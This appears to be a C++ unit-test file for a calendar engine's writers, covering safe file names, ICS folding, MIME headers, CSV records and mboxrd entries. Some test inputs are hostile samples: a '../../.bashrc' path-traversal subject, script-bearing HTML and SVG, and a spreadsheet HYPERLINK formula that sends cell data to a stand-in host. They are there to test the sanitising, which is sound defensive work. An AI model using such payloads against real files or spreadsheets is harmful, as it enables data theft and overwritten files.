// The text forms the writers share: names, folded calendar lines, MIME headers, CSV records and mboxrd entries.

#include <gtest/gtest.h>

#include "calendar-engine/base64.h"
#include "calendar-engine/safe_name.h"
#include "calendar-engine/writers/mboxrd.h"
#include "calendar-engine/writers/passive_name.h"
#include "calendar-engine/writers/text/csv_cell.h"
#include "calendar-engine/writers/text/ics_folding.h"
#include "calendar-engine/writers/text/mime_text.h"
#include "calendar-engine/writers/text/naming.h"
#include "platform/utf8.h"

namespace calyvex::calendar_engine::writers {
namespace {

// Each case shows one rule of the stem. A position over four digits is not cut. An empty or
// dots-only subject becomes "untitled". Path separators and reserved characters are replaced by
// '_'. Only the first ten characters of the date are used.
TEST(ItemFileStem, keeps_number_and_date_whatever_the_subject) {
    struct Case {
        std::size_t position;
        std::string subject;
        std::string date;
        std::string stem;
    };
    const Case cases[] = {
        {1, "Team meeting", "2024-05-02T08:15:30Z", "0001_Team meeting_2024-05-02"},
        {12345, "", "", "12345_untitled"},
        {7, "../../.bashrc", "2024-05-02T00:00:00", "0007__.._.bashrc_2024-05-02"},
        {2, "a\\b:c*d?e\"f<g>h|i", "", "0002_a_b_c_d_e_f_g_h_i"},
        {3, " . ", "", "0003_untitled"},
        // The cut to 120 bytes ends on a dot, which goes with it.
        {4, std::string(114, 'a') + ". tail", "", "0004_" + std::string(114, 'a')},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(item_file_stem(c.position, c.subject, c.date), c.stem);
    }
    // A long subject gives way; the whole stem stays one component of at most 120 bytes on a character boundary.
    std::string long_subject;
    // 100 two-byte characters make a 200-byte subject, well over the limit. It must be cut between
    // characters while the number and date stay whole.
    for (int i = 0; i < 100; ++i) {
        long_subject += "\xC3\xA9";
    }
    const std::string stem = item_file_stem(9, long_subject, "2024-05-02T00:00:00");
    EXPECT_LE(stem.size(), 120u);
    EXPECT_TRUE(stem.starts_with("0009_\xC3\xA9"));
    EXPECT_TRUE(stem.ends_with("_2024-05-02"));
    EXPECT_TRUE(platform::is_valid_utf8(stem));
}

// Only the last dot starts an extension, and a dot that starts the name, as in ".hidden", does
// not.
TEST(NumberedName, puts_the_number_before_the_extension) {
    EXPECT_EQ(numbered_name("a.mbox", 1), "a.mbox");
    EXPECT_EQ(numbered_name("a.mbox", 2), "a (2).mbox");
    EXPECT_EQ(numbered_name("a.b.ics", 3), "a.b (3).ics");
    EXPECT_EQ(numbered_name("folder", 2), "folder (2)");
    EXPECT_EQ(numbered_name(".hidden", 2), ".hidden (2)");
}

// The cases expect ".txt" to be added when the media type, the extension (in any case) or the
// leading bytes mark content that a browser renders or runs. A name with none of these is kept, as
// is text/plain even with HTML bytes.
TEST(PassiveFileName, adds_txt_to_what_a_browser_would_render_and_keeps_every_other_name) {
    struct Case {
        std::string name;
        std::string media_type;
        std::string bytes;
        std::string saved;
    };
    const std::string html = "<html><script>x()</script></html>";
    const std::vector<Case> cases = {
        {"agenda.html", "text/html", html, "agenda.html.txt"},
        {"Agenda.HTM", "application/octet-stream", "x", "Agenda.HTM.txt"},
        {"evil.svg", "image/svg+xml", "<svg/>", "evil.svg.txt"},
        {"page.xhtml", "application/xhtml+xml", "x", "page.xhtml.txt"},
        {"feed", "application/atom+xml", "x", "feed.txt"},
        {"data.xml", "application/octet-stream", "x", "data.xml.txt"},
        {"tool.js", "text/javascript", "x", "tool.js.txt"},
        {"report.dat", "text/html", "x", "report.dat.txt"},
        {"invite.bin", "application/octet-stream", "\xEF\xBB\xBF \r\n<!DOCTYPE html><p>", "invite.bin.txt"},
        {"note", "application/octet-stream", "<?xml version=\"1.0\"?><x/>", "note.txt"},
        {"wide", "application/octet-stream", std::string("\xFF\xFE<\0b\0>\0", 8), "wide.txt"},
        {"notes.txt", "text/plain", html, "notes.txt"},
        {"picture.png", "image/png", "\x89PNG\r\n", "picture.png"},
        {"report.pdf", "application/pdf", "%PDF-1.7", "report.pdf"},
        {"less.than", "text/plain", "<basic> is not a tag", "less.than"},
        {"math.csv", "text/csv", "a<b,c", "math.csv"},
    };
    // The attachment gets only its media type; the name and bytes are passed separately.
    for (const Case& c : cases) {
        Attachment attachment;
        attachment.media_type = c.media_type;
        EXPECT_EQ(passive_file_name(attachment, c.name, c.bytes), c.saved) << c.name;
    }
    // A name at the limit gives way so that the added ending fits.
    Attachment page;
    page.media_type = "text/html";
    // The name is exactly MAX_NAME_BYTES long, and the expectations leave room only for the 'a's
    // and ".txt", so most of the ".html" ending has to give way.
    const std::string long_name = std::string(MAX_NAME_BYTES - 5, 'a') + ".html";
    const std::string saved = passive_file_name(page, long_name, "");
    EXPECT_LE(saved.size(), MAX_NAME_BYTES);
    EXPECT_TRUE(saved.starts_with(std::string(MAX_NAME_BYTES - 5, 'a')));
    EXPECT_TRUE(saved.ends_with(".txt"));
}

TEST(IcsFolding, folds_at_75_octets_never_inside_a_character) {
    std::string value = "SUMMARY:";
    // 188 octets in all. They refold into physical lines of 74, 73 and 43 octets, each
    // continuation led by one blank.
    for (int i = 0; i < 60; ++i) {
        value += "\xE6\x97\xA5";  // three octets each
    }
    const std::string folded = refold_ics(value + "\n");
    std::string unfolded;
    std::size_t start = 0;
    while (start < folded.size()) {
        std::size_t end = folded.find("\r\n", start);
        ASSERT_NE(end, std::string::npos);
        std::string line = folded.substr(start, end - start);
        EXPECT_LE(line.size(), 75u);
        EXPECT_TRUE(platform::is_valid_utf8(line)) << "a fold split a character";
        // Unfolds by dropping the leading blank of every line after the first; the result must
        // equal the input line.
        unfolded += start == 0 ? line : line.substr(1);
        start = end + 2;
    }
    EXPECT_EQ(unfolded, value);
    // Lines folded by anyone, with any line ends, come out the same.
    EXPECT_EQ(refold_ics("A:1\rB:2\n  3\r\nC:4"), "A:1\r\nB:2 3\r\nC:4\r\n");
}

TEST(MimeText, headers_stay_ascii_and_decode_to_their_text) {
    EXPECT_EQ(encode_header_text("Plain subject"), "Plain subject");
    // The text is not ASCII, so it must come back as encoded words only.
    const std::string text =
        "\xC3\x9C"
        "berraschung \xE2\x80\x94 \xE6\x97\xA5\xE6\x9C\xAC\xE8\xAA\x9E and more text";
    const std::string encoded = encode_header_text(text);
    std::string decoded;
    std::size_t at = 0;
    // Decodes each encoded word in turn. The 10 skipped characters are the "=?utf-8?B?" prefix,
    // and each word is held to the 75-character limit.
    while ((at = encoded.find("=?utf-8?B?", at)) != std::string::npos) {
        std::size_t end = encoded.find("?=", at + 10);
        ASSERT_NE(end, std::string::npos);
        EXPECT_LE(end + 2 - at, 75u);
        auto chunk = decode_base64(encoded.substr(at + 10, end - at - 10));
        ASSERT_TRUE(chunk);
        EXPECT_TRUE(platform::is_valid_utf8(*chunk)) << "an encoded word split a character";
        decoded += *chunk;
        at = end;
    }
    EXPECT_EQ(decoded, text);

    EXPECT_EQ(format_mailbox("Ann", "ann@example.org", "x@y.invalid"), "Ann <ann@example.org>");
    // The comma is not an atext character, so the name is quoted.
    EXPECT_EQ(format_mailbox("Smith, Ann", "ann@example.org", "x@y.invalid"), "\"Smith, Ann\" <ann@example.org>");
    // Not a plain address, so it becomes the quoted display name and the fallback takes its place.
    EXPECT_EQ(format_mailbox("", "urn:x <a>", "x@y.invalid"), "\"urn:x <a>\" <x@y.invalid>");
    // With no name, a plain address goes out alone, without angle brackets.
    EXPECT_EQ(format_mailbox("", "ann@example.org", "x@y.invalid"), "ann@example.org");
    // A one-word address without "@" is kept as written, never replaced by the fallback.
    EXPECT_EQ(format_mailbox("Desk", "frontdesk", "x@y.invalid"), "Desk <frontdesk>");
    // A bare local part with no name serves as both the name and the address.
    EXPECT_EQ(format_mailbox("", "frontdesk", "x@y.invalid"), "frontdesk <frontdesk>");
    // A leading dot fails both address checks, so the fallback is used. The name needs no quotes,
    // because '.' is an atext character.
    EXPECT_EQ(format_mailbox("", ".desk", "x@y.invalid"), ".desk <x@y.invalid>");
    EXPECT_EQ(filename_parameter("report.pdf"), "filename=\"report.pdf\"");
    // The non-ASCII bytes and the '%' force the RFC 2231 form; the blank becomes %20 and '%'
    // becomes %25.
    EXPECT_EQ(filename_parameter("na\xC3\xAFve 100%.txt"), "filename*=utf-8''na%C3%AFve%20100%25.txt");
    // 13 bytes give 20 base64 characters, split into lines of 8, 8 and 4, each ended by CRLF.
    EXPECT_EQ(base64_encode("Hello, world!", 8), "SGVsbG8s\r\nIHdvcmxk\r\nIQ==\r\n");
}

TEST(CsvRecord, quotes_only_what_needs_quoting_and_guards_cells_a_spreadsheet_would_run) {
    // Cells that do not start with '=', '+', '-' or '@' stay bare, even with blanks or such
    // characters inside them or with a leading apostrophe.
    EXPECT_EQ(csv_record({"a", "b c", "1+2=3", "x@y", "'quoted"}), "a,b c,1+2=3,x@y,'quoted\r\n");
    // Quotes, commas, LF and CR each force quoting, with inner quotes doubled.
    EXPECT_EQ(csv_record({"say \"hi\"", "a,b", "line\nbreak", "cr\r"}),
              "\"say \"\"hi\"\"\",\"a,b\",\"line\nbreak\",\"cr\r\"\r\n");
    // Two empty cells give one comma and the CRLF.
    EXPECT_EQ(csv_record({"", ""}), ",\r\n");
    // A leading '=', '+', '-', '@', tab or CR gets an apostrophe; the CR cell is quoted as well,
    // because it holds a CR.
    EXPECT_EQ(csv_record({"=1+2", "+1", "-1", "@SUM(A1)", "\tx", "\rx"}), "'=1+2,'+1,'-1,'@SUM(A1),'\tx,\"'\rx\"\r\n");
    // Guarded by the apostrophe, and quoted for its commas and quotes, which are doubled.
    EXPECT_EQ(csv_record({"=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Open\")"}),
              "\"'=HYPERLINK(\"\"http://x.invalid/?d=\"\"&B2,\"\"Open\"\")\"\r\n");
}

TEST(Mboxrd, quotes_every_from_line_once_more_and_ends_with_an_empty_line) {
    // CRLF ends become LF. Every From line behind any number of '>' gains one more, "Fromage"
    // stays as it is, and an empty line ends the entry.
    const std::string entry = mboxrd_entry("ann@example.org", 1714637730,
                                           "Subject: x\r\n\r\nFrom here\r\n>From there\r\n>>From far\r\nFromage\r\n");
    EXPECT_EQ(entry,
              "From ann@example.org Thu May  2 08:15:30 2024\n"
              "Subject: x\n\n>From here\n>>From there\n>>>From far\nFromage\n\n");
    // An empty sender gives MAILER-DAEMON, and time 0 gives the 1970 epoch.
    EXPECT_TRUE(mboxrd_entry("", 0, "x\n").starts_with("From MAILER-DAEMON Thu Jan  1 00:00:00 1970\n"));
}

}  // namespace
}  // namespace calyvex::calendar_engine::writers
